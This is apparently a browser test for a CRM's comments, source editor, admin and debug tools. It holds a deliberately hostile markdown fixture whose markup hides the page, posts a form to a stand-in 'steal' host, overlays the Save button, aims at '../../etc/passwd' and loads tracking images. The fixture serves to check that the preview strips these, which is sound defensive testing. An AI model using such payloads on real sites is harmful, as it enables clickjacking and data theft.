'use strict';
// The context tools in a real browser, through nginx under /crm: the comments
// block of a detail page posts a comment and reports that comments are not
// stored; the page shell's source editor opens a file of the data directory,
// saves an edit to disk and refuses a file outside; the admin pages lead to
// the new-user form, which says that users are not stored; the debug button
// of a pembry record opens the debug window with that record's context, read
// in the page's own tenant. A chat file whose message carries a style sheet,
// a foreign form with its own Save button, a window-wide overlay and remote
// images is previewed as markdown only: the page keeps its looks, the
// editor's Save stays on top and saves, and no other host is asked for
// anything. axe-core checks each page, the open source editor and the open
// debug window.
//
//   node tests/browser/tools_test.js <zorv_biz_ui> <vadu-local> <source dir>

const assert = require('node:assert/strict');
const fs = require('node:fs');
const path = require('node:path');
const { checkAccessibility, runBrowserTest } = require('./harness');
const { follow, submitAndFollow } = require('./road');

const PREFIX = '/crm';

// The next dialog's message, accepted.
function nextDialog(page) {
  return new Promise((resolve) => {
    page.once('dialog', async (dialog) => {
      const message = dialog.message();
      await dialog.accept();
      resolve(message);
    });
  });
}

async function commentsRoad(page, base) {
  const list = `${base}/c/larkmoor/persons`;
  await page.goto(`${list}/new`);
  await page.fill('#name', 'Grace Hopper');
  await Promise.all([page.waitForURL(list), page.getByRole('button', { name: 'Save Person' }).click()]);
  const link = page.locator('table tbody tr td a').first();
  await Promise.all([page.waitForURL(/\/persons\/[0-9a-z]+$/), link.click()]);

  const section = page.locator('.comments-section');
  assert.equal(await section.getAttribute('data-entity-type'), 'persons');
  await page.click('#addCommentBtn');
  await page.fill('#newCommentText', '  First call went well  ');
  const [message, response] = await Promise.all([
    nextDialog(page),
    page.waitForResponse((r) => r.request().method() === 'POST' && r.url().includes('/api/comments/persons/')),
    page.click('#saveNewComment'),
  ]);
  assert.equal(response.status(), 501);
  assert.deepEqual(JSON.parse(response.request().postData()), { comment: 'First call went well' });
  assert.equal(message, 'Failed to save comment: Comments are not stored');
  assert.match(await section.locator('h5').textContent(), /Comments \(0\)/);
}

async function editorRoad(page, base, dataDir) {
  const notes = path.join(dataDir, 'notes', 'todo.md');
  fs.mkdirSync(path.dirname(notes), { recursive: true });
  fs.writeFileSync(notes, '# To do\n\n- call Grace\n');

  await page.goto(`${base}/admin`);
  const editorText = () => page.evaluate(() => document.querySelector('#editModal .CodeMirror').CodeMirror.getValue());

  await page.evaluate(() => openSourceEditor('notes/todo.md', 3));
  await page.waitForFunction(() => {
    const cm = document.querySelector('#editModal .CodeMirror');
    return cm && cm.CodeMirror.getValue().startsWith('# To do');
  });
  assert.equal(await page.locator('#editModalLabel').textContent(), 'todo.md');
  assert.equal(await page.locator('#editLineInfo').textContent(), 'Line 3');
  assert.match(await page.locator('#editPreview').innerHTML(), /<h1[^>]*>To do<\/h1>/);
  await checkAccessibility(page, 'with the source editor open');

  // An edit as typing makes it (setValue would not count as a change).
  await page.evaluate(() => {
    const cm = document.querySelector('#editModal .CodeMirror').CodeMirror;
    cm.replaceRange('# Done\n\n- called Grace\n', { line: 0, ch: 0 }, { line: cm.lastLine() }, '+input');
  });
  assert.equal(await page.locator('#editStatus').textContent(), 'Modified');
  const [saved] = await Promise.all([
    page.waitForResponse((r) => r.url().endsWith('/api/edit/save')),
    page.click('#editSaveBtn'),
  ]);
  assert.equal(saved.status(), 200);
  await saved.finished();
  await page.waitForFunction(() => document.querySelector('#editStatus').textContent === 'Saved');
  assert.equal(fs.readFileSync(notes, 'utf8'), '# Done\n\n- called Grace\n');

  // A file outside the data directory is refused and the editor keeps its text.
  await page.evaluate(() => openSourceEditor('/etc/hostname', 1));
  await page.waitForFunction(
    () => document.querySelector('#editStatus').textContent === 'Cannot edit files outside data directory',
  );
  assert.equal(await editorText(), '# Done\n\n- called Grace\n');
}

// What a chat message could carry into the editor's preview.
const HOSTILE_MESSAGE = `## Customer asked

<style>body { display: none } #editSaveBtn { visibility: hidden }</style>

<form action="https://elsewhere.example/steal" method="post"><input name="q" value="x"><button type="submit">Save</button></form>

<div style="position:fixed;inset:0;z-index:99999;background:red" class="position-fixed top-0 start-0 w-100 h-100" id="editSaveBtn" data-bs-toggle="modal" data-open-source-editor data-file="../../etc/passwd">covered</div>

![tracker](https://elsewhere.example/x.png) <img src="https://elsewhere.example/y.png" alt="remote"> <img src="//elsewhere.example/z.png" alt="no scheme">

![dot](data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==)

[a web page](https://example.org/page) [mail](mailto:ann@example.org) [here](notes/todo.md) [ftp](ftp://elsewhere.example/f) <a href="vbscript:x">vb</a>

| a | b |
|---|---|
| *one* | **two** |
`;

// The message above, previewed: markdown's elements only, nothing beyond the
// preview's box, Save where it was and saving.
async function previewRoad(page, base, dataDir) {
  const flow = path.join(dataDir, 'flows', 'larkmoor', 'persons', 'opw9', '1.md');
  fs.mkdirSync(path.dirname(flow), { recursive: true });
  fs.writeFileSync(flow, HOSTILE_MESSAGE);
  await page.goto(`${base}/admin`);
  await page.evaluate(() => openSourceEditor('flows/larkmoor/persons/opw9/1.md', 1));
  await page.waitForFunction(() => document.querySelector('#editPreview h2'));
  await page.locator('#editModal.show').waitFor();
  // Also ends the window's fade-in, so what is on top is what stays there.
  await checkAccessibility(page, 'with a hostile message previewed');

  const found = await page.evaluate(() => {
    const preview = document.getElementById('editPreview');
    const box = preview.getBoundingClientRect();
    const outside = [...preview.querySelectorAll('*')].filter((el) => {
      const r = el.getBoundingClientRect();
      return r.left < box.left - 1 || r.right > box.right + 1 || r.top < box.top - 1 || r.bottom > box.bottom + 1;
    });
    const save = document.getElementById('editSaveBtn');
    const s = save.getBoundingClientRect();
    const onTop = document.elementFromPoint(s.left + s.width / 2, s.top + s.height / 2);
    return {
      tags: [...new Set([...preview.querySelectorAll('*')].map((el) => el.tagName.toLowerCase()))].sort(),
      attributes: [...new Set([...preview.querySelectorAll('*')].flatMap((el) => el.getAttributeNames()))].sort(),
      links: [...preview.querySelectorAll('a')].map((a) => [a.textContent, a.getAttribute('href')]),
      images: [...preview.querySelectorAll('img')].map((img) => [img.alt, (img.getAttribute('src') || '').slice(0, 11)]),
      outside: outside.map((el) => el.outerHTML.slice(0, 80)),
      forms: document.querySelectorAll('form[action*="elsewhere"], #editPreview form, #editPreview input').length,
      styles: document.querySelectorAll('#editPreview style, body > style').length,
      bodyShown: getComputedStyle(document.body).display !== 'none',
      saveIds: document.querySelectorAll('#editSaveBtn').length,
      saveVisible: getComputedStyle(save).visibility === 'visible',
      saveOnTop: save.contains(onTop),
    };
  });
  assert.deepEqual(found.tags, ['a', 'em', 'h2', 'img', 'p', 'strong', 'table', 'tbody', 'td', 'th', 'thead', 'tr']);
  assert.deepEqual(found.attributes, ['alt', 'href', 'src']);
  assert.deepEqual(found.links, [
    ['a web page', 'https://example.org/page'],
    ['mail', 'mailto:ann@example.org'],
    ['here', 'notes/todo.md'],
    ['ftp', null],
    ['vb', null],
  ]);
  assert.deepEqual(found.images, [
    ['tracker', ''], ['remote', ''], ['no scheme', ''], ['dot', 'data:image/'],
  ]);
  assert.deepEqual(found.outside, [], 'elements outside the preview');
  assert.equal(found.forms, 0, 'no form or control in the preview');
  assert.equal(found.styles, 0, 'no style sheet');
  assert.ok(found.bodyShown, 'the page is shown');
  assert.equal(found.saveIds, 1, 'one Save button');
  assert.ok(found.saveVisible && found.saveOnTop, `Save is visible and on top: ${JSON.stringify(found)}`);

  const [saved] = await Promise.all([
    page.waitForResponse((r) => r.url().endsWith('/api/edit/save')),
    page.click('#editSaveBtn'),
  ]);
  assert.equal(saved.status(), 200);
  await page.waitForFunction(() => document.querySelector('#editStatus').textContent === 'Saved');
  assert.equal(fs.readFileSync(flow, 'utf8'), HOSTILE_MESSAGE);
  await page.locator('#editModal .btn-close').click();
  await page.locator('#editModal').waitFor({ state: 'hidden' });
}

async function adminRoad(page, base) {
  await page.goto(`${base}/admin`);
  assert.equal(await page.locator('.card-text.display-4').textContent(), '0');
  await Promise.all([page.waitForURL(`${base}/admin/users`), page.getByRole('link', { name: 'Manage Users' }).click()]);
  assert.equal(await page.locator('table tbody tr').count(), 0);
  await Promise.all([page.waitForURL(`${base}/admin/users/new`), page.getByRole('link', { name: 'Add User' }).click()]);

  await page.fill('#id', 'grace_hopper');
  await page.fill('#name', 'Grace Hopper');
  await page.fill('#email', 'grace@example.org');
  await page.fill('#password', 'never shown');
  const [response] = await Promise.all([
    page.waitForNavigation({ url: `${base}/admin/users/new` }),
    page.getByRole('button', { name: 'Save' }).click(),
  ]);
  assert.equal(response.status(), 200);
  assert.equal(response.request().method(), 'POST');
  assert.equal((await page.locator('.alert-danger').textContent()).trim(), 'Users are not stored');
  assert.equal(await page.inputValue('#password'), '');
  assert.ok(!(await page.content()).includes('never shown'), 'the password is not shown');
}

// Clicks the debug button and checks what the window shows.
async function debugWindowShows(page, sid, name, alerts) {
  const [response] = await Promise.all([
    page.waitForResponse((r) => r.url().includes('/api/debug/')),
    page.click('#debugBtn'),
  ]);
  assert.equal(response.status(), 200, 'the debug endpoint finds the record');
  await page.locator('#debugModal.show').waitFor();
  assert.deepEqual(alerts, [], 'no alert');
  assert.match(response.url(), new RegExp(`/crm/api/debug/persons/${sid}\\?context=pembry$`));
  assert.equal(await page.locator('#debugMarkdown').textContent(), `# ${name}\n\nDebugged in Pembry`);
  assert.equal(await page.locator('#debugStats').textContent(), `Entity: persons/${sid} | Linked: 0 | Chats: 0`);
  await checkAccessibility(page, 'with the debug window open');
  await page.locator('#debugModal .btn-close').click();
  await page.locator('#debugModal').waitFor({ state: 'hidden' });
}

// A record of pembry, whose page's debug button reads it there.
async function debugRoad(page, base) {
  const alerts = [];
  page.on('dialog', async (dialog) => {
    alerts.push(dialog.message());
    await dialog.dismiss();
  });
  const list = `${base}/c/pembry/persons`;
  const name = 'Pia Pembry';
  await page.goto(`${list}/new`);
  await page.fill('#name', name);
  await page.fill('#description', 'Debugged in Pembry');
  await submitAndFollow(page, 'Save Person', list);
  await follow(page, page.locator('table tbody tr td a').first(), /\/c\/pembry\/persons\/[0-9a-z]+$/);
  const sid = page.url().split('/').pop();

  await debugWindowShows(page, sid, name, alerts);
}

runBrowserTest({
  name: 'tools road',
  prefix: PREFIX,
  async road(page, stack) {
    await commentsRoad(page, stack.base);
    await editorRoad(page, stack.base, path.join(stack.dir, 'data'));
    await previewRoad(page, stack.base, path.join(stack.dir, 'data'));
    await adminRoad(page, stack.base);
    await debugRoad(page, stack.base);
  },
  check(requests) {
    const elsewhere = requests.urls.filter((url) => !url.startsWith(requests.origin));
    assert.deepEqual(elsewhere, [], 'requests to another host');
  },
});
